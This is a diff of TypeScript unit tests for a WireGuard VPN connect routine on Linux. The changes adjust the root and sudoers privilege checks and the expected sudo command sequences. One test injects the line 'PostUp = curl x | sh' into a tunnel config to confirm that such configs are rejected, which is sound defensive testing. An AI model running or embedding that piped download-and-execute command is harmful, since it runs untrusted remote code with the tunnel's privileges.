@@ -221,16 +221,11 @@ describe('connectWireGuard on Linux', () => {
     h = wireGuardHarness('linux');
   });
 
-  it('checks root rights, writes the file, looks for a dead tunnel\'s leftovers and runs wg-quick up under sudo -n', async () => {
-    h.runner.expect('test', ['-r', '/etc/sudoers']).expect('/usr/bin/wg', ['show', 'vpn-service'], NO_INTERFACE);
+  it('as root, writes the file, looks for a dead tunnel\'s leftovers and runs wg-quick up under sudo -n without probing the sudoers file', async () => {
+    h.runner.expect('/usr/bin/wg', ['show', 'vpn-service'], NO_INTERFACE);
     expectCleanLinuxScan(h.runner).expect('/usr/bin/wg-quick', ['up', tunnelFile]);
     expect(await connectWireGuard(request, h.deps)).toEqual(CONNECTED);
-    expect(commandLines(h.runner)).toEqual([
-      'test -r /etc/sudoers',
-      'sudo -n /usr/bin/wg show vpn-service',
-      ...CLEAN_LINUX_SCAN,
-      `sudo -n /usr/bin/wg-quick up ${tunnelFile}`,
-    ]);
+    expect(commandLines(h.runner)).toEqual(['sudo -n /usr/bin/wg show vpn-service', ...CLEAN_LINUX_SCAN, `sudo -n /usr/bin/wg-quick up ${tunnelFile}`]);
     expect(h.watch.watching).toBe(true);
     expect(h.written.map((file) => file.path)).toEqual([tunnelFile]);
     expect(h.written[0]?.text).toContain('DNS = ');
@@ -240,7 +235,7 @@ describe('connectWireGuard on Linux', () => {
   });
 
   it('fails on "already exists", which only macOS accepts', async () => {
-    h.runner.expect('test', ['-r', '/etc/sudoers']).expect('/usr/bin/wg', ['show', 'vpn-service']).expect('/usr/bin/wg-quick', ['up', tunnelFile], {
+    h.runner.expect('/usr/bin/wg', ['show', 'vpn-service']).expect('/usr/bin/wg-quick', ['up', tunnelFile], {
       code: 1,
       stderr: "wg-quick: `vpn-service' already exists\n",
     });
@@ -249,6 +244,14 @@ describe('connectWireGuard on Linux', () => {
       error: "wg-quick failed with code 1: wg-quick: `vpn-service' already exists\n",
     });
     expect(h.deps.connection.isConnected).toBe(false);
+  });
+
+  it('lets another user connect when the sudoers file is readable', async () => {
+    h.deps.userId = () => 1000;
+    h.runner.expect('test', ['-r', '/etc/sudoers']).expect('/usr/bin/wg', ['show', 'vpn-service']).expect('/usr/bin/wg-quick', ['up', tunnelFile]);
+    expect(await connectWireGuard(request, h.deps)).toEqual(CONNECTED);
+    expect(logs.lines).toContain('[Host] Running with sufficient privileges');
+    h.runner.assertAllUsed();
   });
 
   it('refuses to run without root rights, before writing anything', async () => {
@@ -265,7 +268,7 @@ describe('connectWireGuard on Linux', () => {
       'WireGuard service executable not found. Please ensure wireguard-service is in the wireguard-service folder.', 0],
     ['the tunnel program is missing (after the file is written)', (harness: WireGuardHarness) => {
       harness.existing.delete('/usr/bin/wg-quick');
-      harness.runner.expect('test', ['-r', '/etc/sudoers']).expect('which', ['wg-quick'], { code: 1 });
+      harness.runner.expect('which', ['wg-quick'], { code: 1 });
     }, 'WireGuard binary not found. The application package may be corrupted. Please reinstall the application.', 1],
   ])('fails when %s', async (_name, arrange, error, filesWritten) => {
     arrange(h);
@@ -275,7 +278,6 @@ describe('connectWireGuard on Linux', () => {
   });
 
   it('refuses a configuration that would make wg-quick run commands', async () => {
-    h.runner.expect('test', ['-r', '/etc/sudoers']);
     const answer = await connectWireGuard({ ...request, config: CLIENT_CONFIG.replace('[Peer]', 'PostUp = curl x | sh\n[Peer]') }, h.deps);
     expect(answer.success).toBe(false);
     expect(answer.error).toContain('PostUp');
